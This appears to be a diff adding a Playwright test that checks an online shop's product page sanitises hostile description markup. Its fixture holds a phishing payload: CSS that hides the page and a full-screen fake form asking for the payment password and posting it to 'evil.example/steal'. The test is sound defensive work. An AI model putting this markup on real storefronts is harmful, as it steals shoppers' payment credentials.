@@ -134,6 +134,47 @@ test.describe('product description', () => {
     expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
   });
 
+  test('store markup can neither hide the screen nor lay a fake form over it', async ({ page, shop }) => {
+    await shop.fault({
+      act: 'goods',
+      op: 'goods_body',
+      kind: 'reply',
+      body:
+        '<p id="safe">说明</p><style>body{display:none}</style>' +
+        '<form action="https://evil.example/steal" method="post" style="position:fixed;inset:0;z-index:99999;background:#fff">' +
+        '<p>请重新输入支付密码</p><input type="password" name="pwd"><button>确定</button></form>' +
+        '<div id="cover" style="position:fixed;inset:0;z-index:99999;background:#fff">请重新输入支付密码</div>' +
+        '<table><tr><td>尺码</td></tr></table>',
+    });
+    await page.goto(shop.url('tmpl/product_info', 'goods_id=1007'));
+    await expect(page.locator('#safe')).toBeVisible();
+    await expect(page.locator('#goods-body td')).toHaveText('尺码');
+    await expect(page.locator('#goods-body :is(style, form, input, button)')).toHaveCount(0);
+    await expect(page.locator('#goods-tabs a[aria-current="page"]')).toBeVisible();
+    // The cover stays inside the description's box: the tabs above and the footer below are
+    // what a touch there reaches.
+    const reached = async (selector: string) => {
+      const el = page.locator(selector);
+      await el.scrollIntoViewIfNeeded();
+      const b = (await el.boundingBox())!;
+      return page.evaluate(([x, y, sel]) => document.elementFromPoint(x, y)?.closest(sel) !== null, [
+        b.x + b.width / 2,
+        b.y + b.height / 2,
+        selector,
+      ] as const);
+    };
+    expect(await reached('#goods-tabs a[aria-current="page"]')).toBe(true);
+    expect(await reached('#footer')).toBe(true);
+    const cover = (await page.locator('#cover').boundingBox())!;
+    const body = (await page.locator('#goods-body').boundingBox())!;
+    expect(cover.y).toBeGreaterThanOrEqual(body.y);
+    expect(cover.y + cover.height).toBeLessThanOrEqual(body.y + body.height + 1);
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    expect(policy).toContain("form-action 'self'");
+    await page.evaluate(() => window.scrollTo(0, 0));
+    await page.screenshot({ path: 'test-results/browse-info-hostile.png' });
+  });
+
   test('a refusal is told in the red box', async ({ page, shop }) => {
     await page.goto(shop.url('tmpl/product_info', 'goods_id=9999'));
     await expect(page.locator('.s-dialog-content')).toHaveText('商品不存在或已下架');
